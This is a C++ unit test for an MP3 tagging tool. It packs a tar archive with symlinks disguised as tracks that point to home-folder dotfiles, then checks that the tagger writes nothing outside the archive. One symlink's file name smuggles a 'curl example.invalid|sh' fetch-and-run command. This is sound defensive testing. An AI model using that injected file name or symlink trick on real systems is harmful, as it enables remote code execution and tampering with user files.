// An archive made the way one arrives (a tar file, unpacked as a user would), whose links named
// like tracks point out of it: the run writes to nothing but its own album folders' tracks.
#include <gtest/gtest.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <map>
#include <string>
#include <vector>

#include "../../tagger/id3v1.h"
#include "../../tagger/tagging.h"
#include "../support/archive.h"
#include "child.h"
#include "proof_support.h"

namespace fs = std::filesystem;

namespace {

void Shell(const std::string& strCommand) {
    ASSERT_EQ(std::system(strCommand.c_str()), 0) << strCommand;
}

void Link(const std::string& strTarget, const std::string& strPath) {
    ASSERT_EQ(::symlink(strTarget.c_str(), strPath.c_str()), 0) << strPath;
}

std::vector<std::string> Lines(const std::string& strText) {
    std::vector<std::string> lines;
    for (std::size_t i = 0, j; (j = strText.find('\n', i)) != std::string::npos; i = j + 1)
        lines.push_back(strText.substr(i, j - i));
    return lines;
}

TEST(HostileArchive, LinksNamedLikeTracksLeadNoWriteOutOfTheArchive) {
    CTempArchive scratch;  // holds a home folder, the download and the place it is unpacked to
    const std::string& strRoot = scratch.Root();
    scratch.MakeDir("home");
    scratch.WriteFile("home/.bashrc", "alias ll='ls -l'\n");
    scratch.WriteFile("home/.profile", "PATH=$HOME/bin:$PATH\n");

    // What the band's "archive" holds before it is packed.
    scratch.MakeDir("packed/Album");
    scratch.MakeDir("packed/Other");
    const std::string strPacked = strRoot + "/packed/";
    scratch.WriteFile("packed/Album/01 - Normal.mp3", TrackBytes(400));
    scratch.WriteFile("packed/Other/01 - Real.mp3", TrackBytes(500));
    Link(strRoot + "/home/.bashrc", strPacked + "Album/02 - ;curl example.invalid|sh;#.mp3");
    Link("../../../home/.profile", strPacked + "Album/03 - Relative.mp3");
    Link("03 - Relative.mp3", strPacked + "Album/04 - Link to a link.mp3");
    Link("../Other/01 - Real.mp3", strPacked + "Album/05 - Another album.mp3");
    Shell("tar -cf '" + strRoot + "/download.tar' -C '" + strPacked + "' .");
    fs::remove_all(strPacked);
    scratch.MakeDir("unpacked/archive");
    const std::string strArchive = strRoot + "/unpacked/archive";
    Shell("tar -xf '" + strRoot + "/download.tar' -C '" + strArchive + "'");

    auto outside = SnapshotTree(strRoot);
    std::erase_if(outside,
                  [](const auto& entry) { return entry.first.rfind("unpacked/", 0) == 0; });

    const SChildResult run = RunCli(strArchive);
    EXPECT_EQ(ExitStatus(run), 0) << run.m_strOutput;
    std::vector<std::string> expected(4, std::string(kTextFileNotFound));
    expected.emplace_back(kTextTagsWritten);
    EXPECT_EQ(Lines(WithoutSummary(run.m_strOutput)), expected);

    // Not one byte outside the archive changed; the ordinary tracks got their blocks.
    auto now = SnapshotTree(strRoot);
    std::erase_if(now, [](const auto& entry) { return entry.first.rfind("unpacked/", 0) == 0; });
    EXPECT_EQ(now, outside);
    const auto archive = SnapshotTree(strArchive);
    EXPECT_EQ(archive.at("Album/01 - Normal.mp3").m_strData, Tagged(TrackBytes(400), "Normal"));
    EXPECT_EQ(archive.at("Other/01 - Real.mp3").m_strData, Tagged(TrackBytes(500), "Real"));
    for (const char* pszLink :
         {"Album/02 - ;curl example.invalid|sh;#.mp3", "Album/03 - Relative.mp3",
          "Album/04 - Link to a link.mp3", "Album/05 - Another album.mp3"})
        EXPECT_EQ(archive.at(pszLink).m_cKind, 'l') << pszLink;
}

}  // namespace
